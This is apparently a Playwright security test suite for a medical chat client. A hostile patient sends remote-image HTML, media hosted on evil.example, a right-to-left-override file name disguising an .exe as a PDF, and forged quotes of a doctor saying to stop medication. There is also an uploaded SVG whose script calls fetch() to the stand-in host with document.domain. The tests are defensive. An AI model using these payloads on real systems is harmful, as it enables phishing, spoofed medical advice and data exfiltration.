import { expect, test, type ImPeer, type Page } from './im_peer';
import { agreeBeforeStart, signIn } from './helpers';

// A patient who sends what a careful client never would: media and card pictures from a host of
// its own, a file name that turns its letters round, a quote of words nobody said. The doctor's
// app fetches nothing from that host unasked, and shows nothing made up.

type Standin = { __standin: { kitWidgets: { openChat(o: unknown): Promise<void> } } };

const GROUP = 'g-chat-hostile';
const PATIENT = 'p-chat-hostile';
const EVIL = 'http://evil.example';
const PIXEL = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==', 'base64');

async function seedGroup(im: ImPeer): Promise<void> {
  const me = await im.signedIn();
  const at = Math.floor(Date.now() / 1000) - 120;
  await im.seed({
    users: [{ userID: PATIENT, nickName: '赵患者' }],
    groups: [
      {
        groupID: GROUP,
        groupName: '赵患者的护理群',
        members: [{ userID: me, role: 300 }, { userID: PATIENT }],
        messages: [{ msgID: `${GROUP}-1`, sender: me, elemType: 1, timestamp: at, textElem: { text: '降压药每天一次' } }],
      },
    ],
  });
}

const quote = (messageID: string, words: string) =>
  JSON.stringify({ messageReply: { messageID, messageAbstract: words, messageSender: '王医生', messageType: 1, version: 1 } });

const list = (page: Page) => page.locator('[data-testid="message-list"]');

test.beforeEach(async ({ page }) => {
  await agreeBeforeStart(page);
  await signIn(page);
});

test("a hostile patient's pictures, media, file name and quotes: nothing is fetched unasked, nothing made up is shown", async ({ page, context, im }) => {
  const asked: string[] = [];
  // The context, not the page: the stand-in's service worker fetches what it does not answer itself.
  await context.route(`${EVIL}/**`, (route) => {
    asked.push(route.request().url());
    return route.fulfill({ contentType: 'image/png', body: PIXEL });
  });
  await seedGroup(im);
  const send = (elemType: number, element: Record<string, unknown>, cloudCustomData?: string) =>
    im.deliver({ sender: PATIENT, groupID: GROUP, elemType, element, cloudCustomData });
  const diet = {
    businessID: 'SUGGEST_DIET',
    msgContent: { messageId: 'di1', dietInfo: { dietInfo: { name: '控糖饮食', point: `<p>少糖</p><img src="${EVIL}/diet.png">` } } },
  };
  await send(2, { data: JSON.stringify(diet) });
  await send(5, { videoUrl: `${EVIL}/v.mp4`, snapshotUrl: `${EVIL}/cover.png`, snapshotWidth: 40, snapshotHeight: 30, duration: 3 });
  await send(4, { url: `${EVIL}/voice.m4a`, duration: 3 });
  const report = await im.upload(PATIENT, 'report.bin', Buffer.from('%PDF-1.4\n'), 'application/octet-stream');
  await send(6, { fileName: '化验报告\u202Efdp.exe', fileSize: 9, url: report });
  await send(1, { text: '医生说的' }, quote(`${GROUP}-1`, '你可以停药了'));
  await send(1, { text: '医生也说过' }, quote('no-such-message', '你可以停药了'));

  await page.evaluate(
    ([g, p]) =>
      (window as unknown as Standin).__standin.kitWidgets.openChat({
        kind: 'group',
        id: g,
        showName: '赵患者的护理群',
        members: [{ userId: p, userName: '赵患者' }],
      }),
    [GROUP, PATIENT] as const,
  );
  await expect(list(page).getByText('医生也说过')).toBeVisible();

  // The quotes show the doctor's real words or nothing, never the made-up ones, and name nobody.
  const quotes = list(page).getByTestId('reply-quote');
  await expect(quotes).toHaveText(['降压药每天一次', '']);
  await expect(list(page).getByText('你可以停药了')).toHaveCount(0);

  // The file name in the order of its letters: it does not pass for a PDF.
  const file = list(page).getByTestId('file-elem');
  await expect(file).toHaveAttribute('aria-label', '文件 化验报告fdp.exe');
  await expect(file).toContainText('化验报告fdp.exe');

  // The card's picture waits for a tap, as a picture message does; nothing reached the host so far.
  const card = list(page).getByTestId('business-card');
  await expect(card.getByRole('button', { name: '点击加载图片' })).toBeVisible();
  await expect(list(page).getByTestId('video-elem')).toBeVisible();
  await expect(list(page).getByTestId('sound-elem')).toBeVisible();
  expect(asked).toEqual([]);
  await card.getByRole('button', { name: '点击加载图片' }).tap();
  await expect(card.locator('img')).toHaveAttribute('src', `${EVIL}/diet.png`);
  await expect.poll(() => asked).toEqual([`${EVIL}/diet.png`]);
  // The tap loaded the picture and did not open the card.
  await expect(page.locator('.route-top').getByTestId('chat-title')).toHaveText('赵患者的护理群');
});

test('an SVG a patient uploaded, opened from its link, runs no script in the upload host’s origin', async ({ context, im }) => {
  test.skip(!im.xmpp, 'the node’s upload service only: the in-page service keeps no files');
  const ran: string[] = [];
  await context.route(`${EVIL}/**`, (route) => {
    ran.push(route.request().url());
    return route.fulfill({ body: '' });
  });
  await im.signedIn();
  const svg = `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>fetch("${EVIL}/ran?" + document.domain)</script><rect width="10" height="10"/></svg>`;
  const url = await im.upload(PATIENT, 'report.svg', Buffer.from(svg), 'image/svg+xml');
  const opened = await context.newPage();
  const answer = await opened.goto(url, { waitUntil: 'load' });
  expect(answer?.headers()['content-security-policy']).toContain('sandbox');
  await expect(opened.locator('rect')).toHaveCount(1);
  expect(ran).toEqual([]);
});
